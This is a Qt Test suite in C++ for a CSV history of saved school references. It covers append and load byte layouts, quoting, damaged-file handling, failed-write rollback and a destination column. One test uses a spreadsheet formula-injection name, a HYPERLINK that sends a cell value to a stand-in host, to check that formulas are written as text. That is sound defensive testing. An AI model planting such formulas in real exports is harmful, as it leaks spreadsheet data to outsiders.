/*
 * Checks the CSV file of saved references: the exact bytes that an append leaves, what load reads
 * back, and what becomes of a file that is damaged, changed or not writable. The calls turn on
 * history::Seen, which load returns and append takes and updates, so that a row can be added
 * without the whole file being checked again while it is still as last seen. init gives every run
 * a new folder and path, so the file exists only once a test makes it. Expected rows are built by
 * hand from values and runs of commas, which must add up to 25 values, or 26 with the destination
 * column.
 */
#include "faildevice.h"
#include "filebytes.h"
#include "historyentry.h"

#include <QDir>
#include <QFileInfo>
#include <QTemporaryDir>
#include <QTest>

namespace {

// Ends in CR LF, which is why tests that alter the heading chop two bytes off first.
const QByteArray Heading = historyHeading();

// A failed check in here returns from this helper alone; the test is marked as failed, but its
// caller runs on. The sizes come first so that the loop cannot index past the shorter list.
void compareEntries(const QList<history::Entry>& read, const QList<history::Entry>& written)
{
    QCOMPARE(read.size(), written.size());
    for (qsizetype i = 0; i < read.size(); ++i) {
        QCOMPARE(read[i].date, written[i].date);
        QCOMPARE(read[i].student.given, written[i].student.given);
        QCOMPARE(read[i].student.family, written[i].student.family);
        QCOMPARE(read[i].className, written[i].className);
        QCOMPARE(read[i].file, written[i].file);
        QVERIFY(read[i].sentences == written[i].sentences);
    }
}

} // namespace

class TestHistory : public QObject {
    Q_OBJECT
private Q_SLOTS:
    void init();
    void fileAfterEachSave();
    void readsBackWhatWasSaved();
    void missingOrEmptyFileIsAnEmptyHistory();
    void aFileWithoutRowsGetsItsHeadingWithTheFirstRow_data();
    void aFileWithoutRowsGetsItsHeadingWithTheFirstRow();
    void damagedFileIsKeptAsideUnread_data();
    void damagedFileIsKeptAsideUnread();
    void rowsOfTheFileAreKeptByteForByte();
    void formulasAreWrittenAsText();
    void failedAppendKeepsTheOldFile_data();
    void failedAppendKeepsTheOldFile();
    void aFileChangedSinceItWasSeenIsCheckedWhole_data();
    void aFileChangedSinceItWasSeenIsCheckedWhole();
    void unreadableFileIsNotOverwritten();
    void sentencesAsSaved_data();
    void sentencesAsSaved();
    void eachStudentOnce();
    void destinationColumnComesWithTheFirstOtherDestination();

private:
    std::unique_ptr<QTemporaryDir> dir;
    QString path;
};

// Qt Test calls this before each test function and again before each row of its data. Replacing
// the pointer deletes the folder of the run before, with any file set aside in it.
void TestHistory::init()
{
    dir = std::make_unique<QTemporaryDir>();
    path = dir->filePath(QString::fromUtf16(history::FileName));
}

// As the program saves: each row added to the file as the save before left it.
void TestHistory::fileAfterEachSave()
{
    // No file exists yet, and the Seen of a missing file is still good to append with.
    history::Seen seen = history::load(path).seen;
    QVERIFY(
        history::append(path, historyEntry("Ann", "Cole", {{1, 4}, {2, 7}, {3, 0}}, "10B"), &seen)
            .ok());
    // Five values, three pairs of sentence values and 14 blanks for the other seven sentences make
    // 25. The pair {3, 0} is written as "3,edited": a wording of 0 stands for an edited sentence.
    const QByteArray first =
        "2026-03-07,Ann,Cole,10B,/refs/rfco.doc,1,4,2,7,3,edited" + QByteArray(14, ',') + "\r\n";
    QCOMPARE(fileBytes(path), Heading + first);

    // The comma and the quotes in the names force quoting, and all ten sentences are filled, so
    // the row has no blanks at its end.
    history::Entry ben = historyEntry(
        "Ben, Jr", "O'Dale \"Bo\"",
        {{1, 1}, {2, 2}, {3, 3}, {4, 4}, {5, 5}, {6, 6}, {7, 7}, {8, 8}, {9, 9}, {10, 10}});
    ben.file = QString::fromUtf8("/home/zoë/refs/rfodbe.doc");
    QVERIFY(history::append(path, ben, &seen).ok());
    const QByteArray second =
        QString::fromUtf8("2026-03-07,\"Ben, Jr\",\"O'Dale \"\"Bo\"\"\",,/home/zoë/refs/rfodbe.doc,"
                          "1,1,2,2,3,3,4,4,5,5,6,6,7,7,8,8,9,9,10,10\r\n")
            .toUtf8();
    // The second append used the Seen that the first one updated, and wrote neither a second
    // heading nor anything over the first row.
    QCOMPARE(fileBytes(path), Heading + first + second);
}

void TestHistory::readsBackWhatWasSaved()
{
    // Values that a careless reader would alter: a letter outside Latin-1, blanks at both ends of
    // a name, a line break inside one, an empty family name and an entry without choices.
    const QList<history::Entry> written{
        historyEntry(QString::fromUtf8("Łukasz"), "Nowak", {{1, 10}, {2, 0}}, "11A"),
        historyEntry(" Mary Ann ", "Smith-Jones", {{1, 3}}, "11A"),
        historyEntry("Two\nlines", "", {}),
    };
    // Without a Seen, append has to go by the file alone.
    for (const history::Entry& e : written)
        QVERIFY(history::append(path, e).ok());
    const history::Read read = history::load(path);
    QVERIFY(read.outcome.ok());
    compareEntries(read.entries, written);
}

void TestHistory::missingOrEmptyFileIsAnEmptyHistory()
{
    history::Read read = history::load(path);
    QVERIFY(read.outcome.ok());
    QVERIFY(read.entries.isEmpty());

    // A file of no bytes counts as a missing one: it loads without a problem, and the first append
    // writes the heading.
    writeBytes(path, QByteArray());
    read = history::load(path);
    QVERIFY(read.outcome.ok());
    QVERIFY(read.entries.isEmpty());
    QVERIFY(history::append(path, historyEntry("Ann", "Cole", {})).ok());
    QVERIFY(fileBytes(path).startsWith(Heading));
}

void TestHistory::aFileWithoutRowsGetsItsHeadingWithTheFirstRow_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::newRow("a blank line") << QByteArray("\r\n");
    QTest::newRow("blank lines, LF") << QByteArray("\n\n");
    QTest::newRow("a byte-order mark") << QByteArray("\xEF\xBB\xBF");
    QTest::newRow("a byte-order mark and a blank line") << QByteArray("\xEF\xBB\xBF\r\n");
}

void TestHistory::aFileWithoutRowsGetsItsHeadingWithTheFirstRow()
{
    QFETCH(QByteArray, bytes);
    writeBytes(path, bytes);
    QVERIFY(history::load(path).outcome.ok());
    QVERIFY(history::append(path, historyEntry("Ann", "Cole", {{1, 4}})).ok());
    // The whole file is compared, so the blank lines or byte-order mark must be gone and not left
    // before the heading. Seven values and 18 blanks make 25.
    QCOMPARE(fileBytes(path),
             Heading + "2026-03-07,Ann,Cole,,/refs/rfco.doc,1,4" + QByteArray(18, ',') + "\r\n");
    const history::Read read = history::load(path);
    QVERIFY(read.outcome.ok());
    QCOMPARE(read.entries.size(), 1);
    // Such a file is not damaged, so nothing is set aside.
    QVERIFY(read.keptAs.isEmpty());
}

void TestHistory::damagedFileIsKeptAsideUnread_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QString>("reason");
    // Five values and 20 blanks: a whole row, so that the fault in each table row below is the one
    // meant.
    const QByteArray row = "2026-03-07,Ann,Cole,,f" + QByteArray(20, ',') + "\r\n";
    QTest::newRow("not CSV") << Heading + row + "a\"b\r\n"
                             << "line 3 is not in the CSV layout";
    QTest::newRow("another heading") << QByteArray("name,class\r\nAnn,10B\r\n")
                                     << "its first line is not the heading of the history";
    QTest::newRow("a row cut short") << Heading + row + "2026-03-08,Ben,Dale\r\n"
                                     << "line 3 holds 3 values where 25 belong";
    // Rows are checked as they are read, yet a fault of the CSV further on is the one told.
    QTest::newRow("a row cut short, then not CSV")
        << Heading + row + "2026-03-08,Ben,Dale\r\n" + row + "a\"b\r\n"
        << "line 5 is not in the CSV layout";
    // The byte E9 followed by a comma is not valid UTF-8. One comma and 23 more still make 25
    // values, so the encoding is the only fault.
    QTest::newRow("not UTF-8") << Heading + "2026-03-07,Ren\xE9" + QByteArray(23, ',') + "\r\n"
                               << "line 2 is not UTF-8 text";
}

void TestHistory::damagedFileIsKeptAsideUnread()
{
    QFETCH(QByteArray, bytes);
    QFETCH(QString, reason);
    writeBytes(path, bytes);

    // Saving while the damage stands writes nothing.
    const fileio::Outcome saved = history::append(path, historyEntry("Cara", "Eng", {{1, 1}}));
    QCOMPARE(saved.problem, fileio::Problem::Damaged);
    // append refuses but leaves the file in place; moving it aside is the work of load, below.
    QCOMPARE(fileBytes(path), bytes);

    const history::Read read = history::load(path);
    QCOMPARE(read.outcome.problem, fileio::Problem::Damaged);
    QCOMPARE(read.outcome.reason, reason);
    QVERIFY(read.entries.isEmpty());
    const QString aside = dir->filePath(QStringLiteral("talvhistory-damaged.csv"));
    QCOMPARE(read.keptAs, aside);
    QCOMPARE(fileBytes(aside), bytes);
    QVERIFY(!QFileInfo::exists(path));
    // The reason has to fit into this sentence, so it starts in lower case and has no full stop.
    QCOMPARE(fileio::message(QString::fromUtf16(history::What), path, read.outcome),
             QStringLiteral("The history of saved references \"%1\" is damaged: %2.")
                 .arg(QDir::toNativeSeparators(path), reason));

    // The next save begins a new history; a second damaged one is kept beside the first.
    QVERIFY(history::append(path, historyEntry("Cara", "Eng", {{1, 1}})).ok());
    // Overwrites the history just begun with the damaged bytes, so that load must set a second
    // file aside while the first kept name is taken.
    writeBytes(path, bytes);
    QCOMPARE(history::load(path).keptAs,
             dir->filePath(QStringLiteral("talvhistory-damaged-2.csv")));
    // The first kept file must not be replaced by the second.
    QCOMPARE(fileBytes(aside), bytes);
}

void TestHistory::rowsOfTheFileAreKeptByteForByte()
{
    // As a spreadsheet may save it: every value quoted, the last line without its line end.
    QByteArray bytes = '"' + Heading.chopped(2).replace(",", "\",\"") + "\"\r\n";
    // Two commas between the names and 22 after them make 25 values, so the last "1" falls in the
    // second column of sentence 10, whose first column is blank.
    bytes += "\"2026-03-07\",\"Ann\",\"Cole\"" + QByteArray(22, ',') + "\"1\"";
    writeBytes(path, bytes);
    history::Seen seen = history::load(path).seen;
    QVERIFY(history::append(path, historyEntry("Ben", "Dale", {}), &seen).ok());
    // The old bytes stay as they were, quotes included. The missing line end is added before the
    // new row; without it both rows would run together on one line.
    QCOMPARE(fileBytes(path),
             bytes + "\r\n2026-03-07,Ben,Dale,,/refs/rfda.doc" + QByteArray(20, ',') + "\r\n");
    const history::Read read = history::load(path);
    QVERIFY(read.outcome.ok());
    QCOMPARE(read.entries.size(), 2);
    QCOMPARE(read.entries[0].student.family, QStringLiteral("Cole"));
    QCOMPARE(read.entries[0].sentences[9].type, 0); // a variant without its type is no choice
}

// A spreadsheet that opens the history runs none of the names as a formula.
void TestHistory::formulasAreWrittenAsText()
{
    // Three values begin with =, - and @, signs that can start a formula in a spreadsheet.
    const history::Entry entry =
        historyEntry("=HYPERLINK(\"http://x.example/?\"&B2,\"click\")", "-Cole", {{1, 1}}, "@10B");
    QVERIFY(history::append(path, entry).ok());
    // An apostrophe goes before each of the three, inside the quotes where a value needs them.
    // Quoting alone would not do, as a spreadsheet removes the quotes when it opens the file.
    QCOMPARE(fileBytes(path),
             Heading +
                 "2026-03-07,\"'=HYPERLINK(\"\"http://x.example/?\"\"&B2,\"\"click\"\")\","
                 "'-Cole,'@10B,/refs/rf-c.doc,1,1" +
                 QByteArray(18, ',') + "\r\n");
    const history::Read read = history::load(path);
    QVERIFY(read.outcome.ok());
    // load takes the apostrophes off again, so the names come back as they were given.
    compareEntries(read.entries, {entry});
}

void TestHistory::failedAppendKeepsTheOldFile_data()
{
    QTest::addColumn<QByteArray>("before");
    // The kind of fault, the error code it gives and, for a short write, how many bytes are taken
    // before it.
    QTest::addColumn<WriteFault>("fault");
    QTest::addColumn<fileio::Problem>("problem");
    const QByteArray ann =
        Heading + "2026-03-07,Ann,Cole,,/refs/rfco.doc,1,1" + QByteArray(18, ',') + "\r\n";
    QTest::newRow("refused") << ann << WriteFault{WriteFault::Refused, EIO}
                             << fileio::Problem::Unwritable;
    QTest::newRow("part of the row taken")
        << ann << WriteFault{WriteFault::ShortWrite, EIO, 12} << fileio::Problem::Unwritable;
    // The same short write as in the row above, but ENOSPC is told as a full disk and EIO as an
    // unwritable file.
    QTest::newRow("disk full part way")
        << ann << WriteFault{WriteFault::ShortWrite, ENOSPC, 12} << fileio::Problem::DiskFull;
    // The whole row may be in the file by then, so append has to take it back out, not just stop.
    QTest::newRow("every byte taken, the sync fails")
        << ann << WriteFault{WriteFault::AtFlush, EIO} << fileio::Problem::Unwritable;
    // The row goes after a line end of its own, which is all the disk takes.
    QTest::newRow("a last line without its line end, its line end taken")
        << ann.chopped(2) << WriteFault{WriteFault::ShortWrite, ENOSPC, 2}
        << fileio::Problem::DiskFull;
}

void TestHistory::failedAppendKeepsTheOldFile()
{
    QFETCH(QByteArray, before);
    QFETCH(WriteFault, fault);
    QFETCH(fileio::Problem, problem);
    writeBytes(path, before);
    history::Seen seen = history::load(path).seen;
    // Hits the next write to this path alone, so the second append below goes through.
    failNextWrite(path, fault);
    const history::Entry ben = historyEntry("Ben", "Dale", {{1, 2}});
    QCOMPARE(history::append(path, ben, &seen).problem, problem);
    // Bytes of the new row that did get written are gone again, along with any line end put before
    // it.
    QCOMPARE(fileBytes(path), before);
    // No temporary or set-aside file is left in the folder either.
    QCOMPARE(QDir(dir->path()).entryList(QDir::Files), QStringList{QFileInfo(path).fileName()});

    // Saved again once the disk is put right, the row is there once and the file whole.
    QVERIFY(history::append(path, ben, &seen).ok());
    const history::Read read = history::load(path);
    QVERIFY(read.outcome.ok());
    // Two and not three: the failed try left no copy of the row, and `seen` still served for the
    // second.
    QCOMPARE(read.entries.size(), 2);
    QCOMPARE(read.entries[1].student.family, QStringLiteral("Dale"));
}

void TestHistory::aFileChangedSinceItWasSeenIsCheckedWhole_data()
{
    QTest::addColumn<QByteArray>("changed"); // what the file is made after it was read
    QTest::addColumn<fileio::Problem>("problem");
    QTest::addColumn<QByteArray>("after"); // the file after the save
    // Held without a line end, so that a row can be given a destination value before it.
    const QByteArray ann = "2026-03-07,Ann,Cole,,/refs/rfco.doc,1,1" + QByteArray(18, ',');
    const QByteArray ben = "2026-03-07,Ben,Dale,,/refs/rfda.doc,1,2" + QByteArray(18, ',');
    // The added row has 2 values. append reports the damage and leaves the file unchanged.
    QTest::newRow("a row of another length added")
        << Heading + ann + "\r\nAnn,Cole\r\n"
        << fileio::Problem::Damaged << Heading + ann + "\r\nAnn,Cole\r\n";
    QByteArray renamed = Heading + ann + "\r\n";
    // One byte differs and the length does not, so the size of the file alone cannot show the
    // change.
    renamed[0] = 'D';
    QTest::newRow("another heading of the same length")
        << renamed << fileio::Problem::Damaged << renamed;
    const QByteArray withColumn = Heading.chopped(2) + ",destination\r\n";
    // The new row must follow the file as it is now: it gets a 26th value although its destination
    // is the usual one and `seen` was taken before the column existed.
    QTest::newRow("given the destination column by another save")
        << withColumn + ann + ",UCAS\r\n"
        << fileio::Problem::None
        << withColumn + ann + ",UCAS\r\n" + ben + ",as the bank writes it\r\n";
    // A null array stands for a file that is removed; an empty but not null one would be written
    // as a file of no bytes.
    QTest::newRow("gone") << QByteArray() << fileio::Problem::None << Heading + ben + "\r\n";
}

void TestHistory::aFileChangedSinceItWasSeenIsCheckedWhole()
{
    QFETCH(QByteArray, changed);
    QFETCH(fileio::Problem, problem);
    QFETCH(QByteArray, after);
    QVERIFY(history::append(path, historyEntry("Ann", "Cole", {{1, 1}})).ok());
    history::Seen seen = history::load(path).seen;
    if (changed.isNull())
        QVERIFY(QFile::remove(path));
    else
        writeBytes(path, changed);
    const history::Entry ben = historyEntry("Ben", "Dale", {{1, 2}});
    // False in all rows of the table: a file that is not as last seen rules out adding the row
    // without a full check.
    QVERIFY(!history::appendsAlone(path, ben, seen));
    QCOMPARE(history::append(path, ben, &seen).problem, problem);
    QCOMPARE(fileBytes(path), after);
}

void TestHistory::unreadableFileIsNotOverwritten()
{
    // A folder can be neither read nor written as a file, and this needs no change of access
    // rights.
    QVERIFY(QDir().mkpath(path)); // a folder where the file should be
    QCOMPARE(history::append(path, historyEntry("Ann", "Cole", {})).problem,
             fileio::Problem::Unwritable);
    QCOMPARE(history::load(path).outcome.problem, fileio::Problem::Unreadable);
    QVERIFY(QFileInfo(path).isDir());
}

void TestHistory::sentencesAsSaved_data()
{
    // The reference chose wording 4 for sentence 1 and wording 7 for sentence 2.
    QTest::addColumn<QString>("text");
    // Whether the sentence had been typed into when its wording was chosen; it becomes the third
    // value of the first Choice.
    QTest::addColumn<bool>("firstTypedInto"); // before its choice
    QTest::addColumn<QList<bool>>("edited");  // sentences 1 and 2
    const QString both = QStringLiteral("Ann Cole joined us in 2020.   She sings in the choir. ");
    QTest::newRow("as chosen") << both << false << QList<bool>{false, false};
    // Runs of blanks and line breaks count as equal, so new spacing alone is no edit.
    QTest::newRow("blanks and line breaks changed")
        << QStringLiteral("Ann Cole joined us\nin 2020. She sings in the choir.") << false
        << QList<bool>{false, false};
    // A sentence is looked for anywhere in the text, so its place does not matter.
    QTest::newRow("the sentences moved")
        << QStringLiteral("She sings in the choir. Ann Cole joined us in 2020.") << false
        << QList<bool>{false, false};
    QTest::newRow("a word of the second changed")
        << QStringLiteral("Ann Cole joined us in 2020. She sings in the school choir.") << false
        << QList<bool>{false, true};
    // A sentence no longer in the text counts as edited, and its loss does not touch the second.
    QTest::newRow("the first taken out")
        << QStringLiteral("She sings in the choir.") << false << QList<bool>{true, false};
    // The mark stays although the text holds the wording unchanged: finding the sentence does not
    // clear it.
    QTest::newRow("the first typed into before its choice")
        << both << true << QList<bool>{true, false};
}

void TestHistory::sentencesAsSaved()
{
    QFETCH(QString, text);
    QFETCH(bool, firstTypedInto);
    QFETCH(QList<bool>, edited);
    const QString chosen[] = {QStringLiteral("Ann Cole joined us in 2020.   "),
                              QStringLiteral("She sings in the choir. "), QStringLiteral("unused")};
    // The braces set all choices to none; the third keeps that value although `chosen` holds a
    // text for it.
    std::array<history::Choice, history::Sentences> choices{};
    choices[0] = {1, 4, firstTypedInto};
    choices[1] = {2, 7, false};
    const auto saved = history::sentencesAsSaved(text, chosen, choices);
    QCOMPARE(saved[0], (history::Choice{1, 4, edited[0]}));
    QCOMPARE(saved[1], (history::Choice{2, 7, edited[1]}));
    // A sentence not chosen in this reference is none, whatever text stood for it before.
    QCOMPARE(saved[2], history::Choice{});
}

void TestHistory::eachStudentOnce()
{
    const QList<history::Entry> entries{
        historyEntry("Ann", "Cole", {}), historyEntry("Ben", "Dale", {}),
        historyEntry("ann ", "COLE", {}), historyEntry("Cara", "", {})};
    // "ann " and "COLE" are the first student again, since case and outer blanks do not count. The
    // first spelling and the order of first appearance are kept, and an empty family name is still
    // a student.
    QCOMPARE(history::students(entries),
             (StudentNames{{"Ann", "Cole"}, {"Ben", "Dale"}, {"Cara", ""}}));
}

void TestHistory::destinationColumnComesWithTheFirstOtherDestination()
{
    // A row from before the destination column: nine values and 16 blanks make 25. The quoted "=x"
    // is no wording number, and it begins as a formula does.
    const QByteArray older =
        Heading + "2026-03-07,Ann,Cole,,/refs/rfco.doc,1,4,2,\"=x\"" + QByteArray(16, ',') + "\r\n";
    writeBytes(path, older);
    history::Seen seen = history::load(path).seen;
    history::Entry ben = historyEntry("Ben", "Dale", {{1, 1}});
    ben.destination = destination::Ucas;
    // The usual destination needs no column, so this row could simply be added.
    QVERIFY(history::appendsAlone(path, historyEntry("Ben", "Dale", {{1, 1}}), seen));
    QVERIFY(!history::appendsAlone(path, ben, seen)); // the file is rewritten with the column
    QVERIFY(history::append(path, ben, &seen).ok());
    const QByteArray withColumn = Heading.chopped(2) + ",destination\r\n";
    // Rewriting the file does not keep rows byte for byte: "=x" loses its quotes and gains an
    // apostrophe, and the row gets the usual destination as its 26th value.
    const QByteArray ann = "2026-03-07,Ann,Cole,,/refs/rfco.doc,1,4,2,'=x" + QByteArray(16, ',') +
                           ",as the bank writes it\r\n";
    const QByteArray bens =
        "2026-03-07,Ben,Dale,,/refs/rfda.doc,1,1" + QByteArray(18, ',') + ",UCAS\r\n";
    QCOMPARE(fileBytes(path), withColumn + ann + bens);

    // From then on every reference says where it went.
    QVERIFY(history::appendsAlone(path, historyEntry("Cara", "Eng", {{1, 2}}), seen));
    // Uses the `seen` that the rewriting append updated; the one from load described a file
    // without the column.
    QVERIFY(history::append(path, historyEntry("Cara", "Eng", {{1, 2}}), &seen).ok());
    const QByteArray caras = "2026-03-07,Cara,Eng,,/refs/rfen.doc,1,2" + QByteArray(18, ',') +
                             ",as the bank writes it\r\n";
    QCOMPARE(fileBytes(path), withColumn + ann + bens + caras);
    const history::Read read = history::load(path);
    QVERIFY(read.outcome.ok());
    QCOMPARE(read.entries.size(), 3);
    // The type of a sentence is read even though the value beside it is not a number.
    QCOMPARE(read.entries[0].sentences[1].type, 2);
    QCOMPARE(read.entries[0].destination, destination::AsTheBankWritesIt);
    QCOMPARE(read.entries[1].destination, destination::Ucas);
    QCOMPARE(read.entries[2].destination, destination::AsTheBankWritesIt);
}

// Runs the tests with a QCoreApplication and no GUI, so no display is needed.
QTEST_GUILESS_MAIN(TestHistory)
#include "tst_history.moc"
